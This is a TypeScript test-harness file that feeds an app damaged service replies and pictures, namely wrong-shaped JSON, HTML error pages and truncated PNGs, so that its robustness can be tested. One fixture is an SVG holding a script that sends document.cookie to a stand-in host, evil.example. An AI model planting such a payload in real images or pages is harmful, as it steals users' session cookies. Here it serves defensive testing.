// Damage done on the way to the app, beside the stand-in's own faults: service replies that are JSON
// of the wrong shape, and pictures that are not what their address promises (an HTML error page or an
// SVG with a script, each with status 200; a PNG whose transfer is cut off half way).
import { rewriteReplies, type Rewritten } from './replyRewrite';

/** A small deterministic random source, so that a failing run can be run again. */
export function randomSource(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (Math.imul(state ^ (state >>> 15), 0x2c1b3c6d) + 0x9e3779b9) >>> 0;
    return state / 2 ** 32;
  };
}

const HTML_PAGE =
  '<!DOCTYPE html><html><head><title>502 Bad Gateway</title></head><body><h1>Bad Gateway</h1></body></html>';
const SVG_SCRIPT =
  '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">' +
  '<script>fetch("https://evil.example/?" + document.cookie)</script></svg>';

export type PictureDamage = 'html' | 'svg' | 'cut';

const PICTURE_DAMAGE: Record<PictureDamage, (png: Uint8Array<ArrayBuffer>) => Rewritten> = {
  html: () => ({ body: HTML_PAGE, type: 'image/png' }),
  svg: () => ({ body: SVG_SCRIPT, type: 'image/svg+xml' }),
  cut: (png) => ({ body: png, cutAfter: Math.floor(png.length / 2) }),
};

/**
 * Another shape of JSON than the route's: a text, a number, a flag, nothing, an empty list or
 * record, the reply wrapped in a member or a list. An article list may come as a record or null (a
 * record's members are its articles), so it gets only the plain values.
 */
function wrongShape(path: string, reply: unknown, random: () => number): unknown {
  const plain: unknown[] = ['OK', 0, true, ''];
  const shapes = /\/articles$/.test(path) ? plain : [...plain, null, [], {}, { data: reply }, [reply]];
  return shapes[Math.floor(random() * shapes.length)];
}

function jsonOf(body: Uint8Array): { value: unknown } | null {
  try {
    return { value: JSON.parse(new TextDecoder().decode(body)) as unknown };
  } catch {
    return null;
  }
}

export interface DamageRates {
  /** The share of the service's successful JSON replies given the wrong shape. */
  service: number;
  /** The share of its pictures damaged. */
  pictures: number;
}

/**
 * Damages replies at the rates given to `start`, until `pause`: each picture damaged in one of the
 * three ways, at random or (`inTurn`) each way in turn.
 */
export function damagedReplies(random: () => number) {
  let rates: DamageRates = { service: 0, pictures: 0 };
  let inTurn = false;
  let turn = 0;
  const served = { wrongShape: 0, pictures: { html: 0, svg: 0, cut: 0 } };
  const kinds = Object.keys(PICTURE_DAMAGE) as PictureDamage[];
  const rewrite = rewriteReplies(({ url }, reply) => {
    if (reply.status < 200 || reply.status > 299) return undefined;
    if (url.pathname.startsWith('/wp-content/')) {
      if (rates.pictures === 0 || random() >= rates.pictures) return undefined;
      const kind = inTurn ? kinds[turn++ % kinds.length] : kinds[Math.floor(random() * kinds.length)];
      served.pictures[kind] += 1;
      return PICTURE_DAMAGE[kind](reply.body);
    }
    const parsed = jsonOf(reply.body);
    if (!url.pathname.startsWith('/wp-json/') || !parsed) return undefined;
    if (rates.service === 0 || random() >= rates.service) return undefined;
    served.wrongShape += 1;
    return { body: JSON.stringify(wrongShape(url.pathname, parsed.value, random)), type: 'application/json' };
  });
  return {
    served,
    start(next: DamageRates, options: { inTurn?: boolean } = {}) {
      rates = next;
      inTurn = options.inTurn ?? false;
    },
    pause: () => (rates = { service: 0, pictures: 0 }),
    stop: () => rewrite.restore(),
  };
}
